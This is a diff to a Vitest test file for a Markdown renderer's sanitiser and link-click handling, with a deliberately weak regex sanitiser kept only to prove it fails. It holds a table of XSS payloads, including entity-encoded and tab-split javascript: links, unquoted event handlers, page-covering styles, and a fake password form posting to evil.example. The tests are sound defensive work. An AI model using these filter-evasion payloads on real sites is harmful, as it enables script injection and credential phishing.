@@ -1,5 +1,6 @@
-import { describe, expect, it } from 'vitest'
-import { createMarked, renderMarkdown, sanitizeHtml } from '@/markdown'
+import { afterEach, describe, expect, it, vi } from 'vitest'
+import { createMarked, followContentLink, renderMarkdown, sanitizeHtml, type ContentLinkOptions } from '@/markdown'
+import { mockChannel } from '../channel'
 
 // Parses rendered HTML the way the page inserts it, so the checks look at elements, not text.
 function dom(html: string): HTMLElement {
@@ -8,25 +9,91 @@ function dom(html: string): HTMLElement {
   return root
 }
 
-describe('renderMarkdown sanitising', () => {
-  it.each([
-    ['an image with an error handler', '<img src=x onerror="alert(1)">'],
-    ['a script element', '<script>alert(1)</script>\n\ntext'],
-    ['a javascript: link', '[click](javascript:alert(1))'],
-    ['a javascript: link written as HTML', '<a href="JaVaScRiPt:alert(1)">x</a>'],
-    ['an inline handler on any element', '<p onclick="alert(1)" onmouseover="alert(2)">hi</p>'],
-    ['an iframe with a data address', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
-    ['a form whose address is script', '<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">go</button></form>'],
-    ['an SVG with a script address', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
-  ])('%s comes out harmless', (_case, md) => {
-    const root = dom(renderMarkdown(md))
-    expect(root.querySelector('script, iframe')).toBeNull()
-    for (const el of root.querySelectorAll('*')) {
-      for (const attr of el.attributes) {
-        expect(attr.name).not.toMatch(/^on/i)
-        expect(attr.value).not.toMatch(/^\s*javascript:/i)
-      }
+// What in rendered content could run script, leave the page or pass for the program's own UI:
+// one description per finding, none for harmless content. Attribute values are read after the
+// parser has decoded them, and an address is judged the way the browser's URL parser reads it
+// (leading controls and spaces dropped, tabs and line breaks removed anywhere, any case).
+const CONTROLS = 'form, input, button, select, textarea, option, optgroup, label, datalist, output, fieldset'
+const ACTIVE = 'script, iframe, frame, object, embed, style, link, meta, base'
+function harm(root: HTMLElement): string[] {
+  const found: string[] = []
+  for (const el of root.querySelectorAll(`${CONTROLS}, ${ACTIVE}`)) found.push(`<${el.localName}>`)
+  for (const el of root.querySelectorAll('*')) {
+    for (const attr of el.attributes) {
+      const name = attr.name.toLowerCase()
+      if (name.startsWith('on') || name === 'style' || name === 'formaction' || name === 'action' || name === 'srcdoc')
+        found.push(`${el.localName}[${name}]`)
+      const address = attr.value.replace(/^[\u0000-\u0020]+/, '').replace(/[\t\n\r]/g, '').toLowerCase()
+      if (/^(javascript|vbscript):/.test(address)) found.push(`${el.localName}[${name}] script address`)
     }
+  }
+  return found
+}
+
+// A sanitiser of the kind that looks safe and is not: patterns over the text instead of a parse.
+// Each row of the table below must get past it, so that the table keeps testing a real parse.
+function naiveSanitize(html: string): string {
+  return html
+    .replace(/<script[^>]*>[\s\S]*?<\/script>/g, '')
+    .replace(/<iframe[^>]*>[\s\S]*?<\/iframe>/g, '')
+    .replace(/ on[a-z]+="[^"]*"/g, '')
+    .replace(/javascript:/g, '')
+}
+
+const HOSTILE: [string, string][] = [
+  ['an image with an error handler', '<img src=x onerror="alert(1)">'],
+  ['a script element', '<script>alert(1)</script>\n\ntext'],
+  ['a javascript: link', '[click](javascript:alert(1))'],
+  ['a javascript: link written as HTML', '<a href="JaVaScRiPt:alert(1)">x</a>'],
+  ['an inline handler on any element', '<p onclick="alert(1)" onmouseover="alert(2)">hi</p>'],
+  ['an iframe with a data address', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
+  ['a form whose address is script', '<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">go</button></form>'],
+  ['an SVG with a script address', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
+  // Addresses that spell javascript: in ways a pattern over the text does not see.
+  ['a javascript: link in decimal entities', '<a href="&#106;&#97;&#118;&#97;script:alert(1)">x</a>'],
+  ['a javascript: link in hexadecimal entities without semicolons', '<a href="&#x6A&#x61vascript:alert(1)">x</a>'],
+  ['a javascript: link with a named colon', '<a href="javascript&colon;alert(1)">x</a>'],
+  ['a javascript: link broken by a tab and a line break', '<a href="jav&#x09;ascr&#x0A;ipt:alert(1)">x</a>'],
+  ['a javascript: link after control characters', '<a href="&#x01;&#x1F; JavaScript:alert(1)">x</a>'],
+  ['a Markdown link to an entity-encoded javascript: address', '[x](&#106;avascript:alert(1))'],
+  ['an image whose address is encoded script', '<img src="x" srcset="&#106;avascript:alert(1)">'],
+  // Handlers in any case and any spelling of the attribute.
+  ['a handler in mixed case', '<img src=x OnErRoR="alert(1)">'],
+  ['a handler without quotes', '<img src=x onerror=alert(1)>'],
+  ['an SVG with an unquoted load handler', '<svg onload=alert(1)><circle r="1"/></svg>'],
+  ['a handler in single quotes on a details element', "<details open ontoggle='alert(1)'><summary>x</summary></details>"],
+  // Style: the policy blocks inline styles at run time, but the content must not carry them.
+  ['a style attribute that covers the window', '<p style="position:fixed;inset:0;z-index:9999">请重新登录</p>'],
+  ['a style attribute with a script address', '<div style="background:url(javascript:alert(1))">x</div>'],
+  ['a style element', '<style>.app-container{display:none}</style>\n\ntext'],
+  ['a style element after text', 'text\n\n<div><style>.app-container{display:none}</style></div>'],
+  ['a style element in an SVG', '<svg><style>*{visibility:hidden}</style></svg>'],
+  // Forms: a fake password prompt that sends what is typed elsewhere.
+  [
+    'a password form',
+    '<form action="https://evil.example/c" method="get"><label for="pw">请重新输入密码</label><input id="pw" type="password" name="pw"><button type="submit">确认</button></form>',
+  ],
+  ['form controls outside a form', '<input name="q" form="f"><textarea>x</textarea><select><option>a</option></select>'],
+  ['a button that submits elsewhere', '<button formaction="https://evil.example/c" formmethod="get">go</button>'],
+  ['a label bound to a control', '<label>密码 <input type="password"></label>'],
+]
+
+describe('renderMarkdown sanitising', () => {
+  it.each(HOSTILE)('%s comes out harmless', (_case, md) => {
+    const root = dom(renderMarkdown(md))
+    expect(harm(root)).toEqual([])
+  })
+
+  it.each(HOSTILE.slice(8))('%s gets past a sanitiser made of patterns', (_case, md) => {
+    const marked = createMarked()
+    const root = dom(naiveSanitize(marked.parse(md, { async: false }) as string))
+    expect(harm(root)).not.toEqual([])
+  })
+
+  it('keeps the text of what it removes', () => {
+    const root = dom(renderMarkdown('<form><label>请重新输入密码</label><button>确认</button></form><p style="color:red">注意</p>'))
+    expect(root.textContent).toContain('注意')
+    expect(root.querySelector('p')?.hasAttribute('style')).toBe(false)
   })
 
   it('keeps ordinary links, images and the highlighting of a fenced block', () => {
@@ -52,5 +119,78 @@ describe('renderMarkdown sanitising', () => {
     const root = dom(renderMarkdown('[a](https://x.example)', marked))
     expect(root.querySelector('a')?.getAttribute('onclick')).toBeNull()
     expect(sanitizeHtml('<b onclick="x()">b</b>')).toBe('<b>b</b>')
+  })
+})
+
+describe('a click on a link in rendered content', () => {
+  afterEach(() => {
+    vi.unstubAllGlobals()
+    document.body.replaceChildren()
+  })
+
+  const DOC = 'https://media.example/course/lab-guide.md?sig=a'
+
+  // Renders `md` into a container that handles its clicks, clicks its first link (or its first
+  // element) and answers what the click did.
+  async function clickIn(md: string, options: ContentLinkOptions, init: MouseEventInit = {}) {
+    const calls = mockChannel()
+    const container = document.createElement('div')
+    container.innerHTML = renderMarkdown(md)
+    document.body.append(container)
+    let href: string | null | undefined
+    container.addEventListener('click', (e) => (href = followContentLink(e, options)))
+    const target = container.querySelector('a strong, a') ?? container.firstElementChild!
+    const event = new MouseEvent('click', { bubbles: true, cancelable: true, button: 0, ...init })
+    target.dispatchEvent(event)
+    await Promise.resolve()
+    const opened = calls.filter((c) => c.name === 'plugin:opener|open_url').map((c) => (c.args as { url: string }).url)
+    expect(calls.length).toBe(opened.length)
+    return { href, opened, cancelled: event.defaultPrevented }
+  }
+
+  it.each<[string, string, string | undefined, string | null]>([
+    ['a web address', '[docs](https://go.dev/doc/)', undefined, 'https://go.dev/doc/'],
+    ['a plain web address in a document', '[x](http://example.com/a?b=1#c)', DOC, 'http://example.com/a?b=1#c'],
+    ['a mail address', '[mail](mailto:teacher@example.com)', undefined, 'mailto:teacher@example.com'],
+    ['a relative link in a document', '[下一章](chapter2.md)', DOC, 'https://media.example/course/chapter2.md'],
+    ['a link up and with a query in a document', '[x](../b/c.md?x=1)', DOC, 'https://media.example/b/c.md?x=1'],
+    ['a root-relative link in a document', '[x](/x.md)', DOC, 'https://media.example/x.md'],
+    ['a scheme-relative link in a document', '[x](//other.example/y)', DOC, 'https://other.example/y'],
+    ['a link inside emphasis', '[**粗体**](https://go.dev/)', undefined, 'https://go.dev/'],
+    ['a relative link in a notice', '[下一章](chapter2.md)', undefined, null],
+    ['a link without an extension in a notice', '[课程](courses)', undefined, null],
+    ['a root-relative link in a notice', '[x](/player)', undefined, null],
+    ['a fragment in a notice', '[top](#top)', undefined, null],
+    ['a phone address', '[call](tel:+8610000)', undefined, null],
+    ['a local file', '[x](file:///etc/passwd)', DOC, null],
+    ['a page address', '[x](app://localhost/player)', undefined, null],
+    ['a foreign scheme', '[x](ftp://example.com/)', DOC, null],
+    ['a data address', '<a href="data:text/html,x">x</a>', DOC, null],
+    ['an anchor without an address', '<a name="x">x</a>', DOC, null],
+  ])('%s: never navigates, opens %s', async (_case, md, base, opened) => {
+    const r = await clickIn(md, { base })
+    expect(r.cancelled).toBe(true)
+    expect(r.opened).toEqual(opened === null ? [] : [opened])
+  })
+
+  it.each<[string, MouseEventInit]>([
+    ['Ctrl', { ctrlKey: true }],
+    ['Shift', { shiftKey: true }],
+    ['Alt', { altKey: true }],
+  ])('a %s+click does the same as a click', async (_case, init) => {
+    expect(await clickIn('[docs](https://go.dev/doc/)', {}, init)).toEqual({
+      href: 'https://go.dev/doc/',
+      opened: ['https://go.dev/doc/'],
+      cancelled: true,
+    })
+  })
+
+  it('leaves a link to its caller when asked, and a click beside a link alone', async () => {
+    expect(await clickIn('[▶ 0:20](s-go-1!20) [docs](https://go.dev/doc/)', { open: false })).toEqual({
+      href: 's-go-1!20',
+      opened: [],
+      cancelled: true,
+    })
+    expect(await clickIn('just text', { base: DOC })).toEqual({ href: null, opened: [], cancelled: false })
   })
 })
